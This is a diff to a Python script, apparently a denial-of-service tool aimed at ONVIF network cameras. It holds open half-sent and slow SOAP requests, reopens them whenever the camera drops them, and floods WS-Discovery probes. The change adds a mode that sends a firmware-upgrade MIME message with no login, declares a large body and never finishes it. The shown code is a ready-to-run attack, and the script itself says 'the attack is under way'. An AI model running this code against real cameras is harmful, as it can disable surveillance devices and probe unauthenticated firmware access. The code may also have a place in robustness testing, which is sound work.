@@ -6,7 +6,7 @@ and left idle; half: ARG connections from each SOURCE that send half a request h
 are opened again when the camera closes them; slow: from each SOURCE one authenticated
 GetProfiles (ATTACK_USER, ATTACK_PASSWORD) sent over ARG seconds, again and again. SOURCE may
 be a comma-separated list of addresses; bodies: from each SOURCE N connections (ARG
-"N:DECLARED:SENT:TYPE", TYPE soap or mime) that declare a GetSystemDateAndTime body of DECLARED
+"N:DECLARED:SENT:TYPE", TYPE soap, mime or upload: a firmware upgrade) that declare a GetSystemDateAndTime body of DECLARED
 bytes, send SENT bytes of it and hold, opened again when the camera closes them; probes: ARG WS-Discovery Probes sent to the camera's
 UDP port 3702 over 5 s, spread over the SOURCE addresses, the answers counted; pace: from each SOURCE ARG Probes with MessageIDs of their
 own, the first of them sent three times, each answer's delay and count per MessageID. Prints "ready" once the attack is under way, then,
@@ -286,12 +286,20 @@ elif mode in ("half", "slow", "bodies"):
     def bodies(src):
         # A header and most of a body, then nothing: opened again as soon as the camera lets it go.
         n, declared, sent, kind = arg.split(":")
-        ctype = ("multipart/related; boundary=\"b\"; type=\"application/xop+xml\"" if kind == "mime"
-                 else "application/soap+xml")
+        ctype = ("application/soap+xml" if kind == "soap"
+                 else "multipart/related; boundary=\"b\"; type=\"application/xop+xml\"")
         head = ("POST /onvif/device_service HTTP/1.1\r\nHost: %s\r\nContent-Type: %s\r\nContent-Length: %s\r\n\r\n"
                 % (camera, ctype, declared)).encode()
         part = envelope("")
-        part = (part[:part.index(b"</s:Body>")] + b"<!-- ") .ljust(int(sent), b"x")[:int(sent)]
+        if kind == "upload":  # a firmware upgrade's MIME message without a login
+            part = (b"--b\r\nContent-Type: application/xop+xml\r\n\r\n" + part.replace(
+                b'<tds:GetSystemDateAndTime xmlns:tds="http://www.onvif.org/ver10/device/wsdl"/>',
+                b'<tds:UpgradeSystemFirmware xmlns:tds="http://www.onvif.org/ver10/device/wsdl"><tds:Firmware>'
+                b'<xop:Include xmlns:xop="http://www.w3.org/2004/08/xop/include" href="cid:fw"/></tds:Firmware>'
+                b'</tds:UpgradeSystemFirmware>') + b"\r\n--b\r\nContent-ID: <fw>\r\n\r\n")
+        else:
+            part = part[:part.index(b"</s:Body>")] + b"<!-- "
+        part = part.ljust(int(sent), b"x")[:int(sent)]
         while not stop.is_set():
             s = opened(src)
             if s is None:
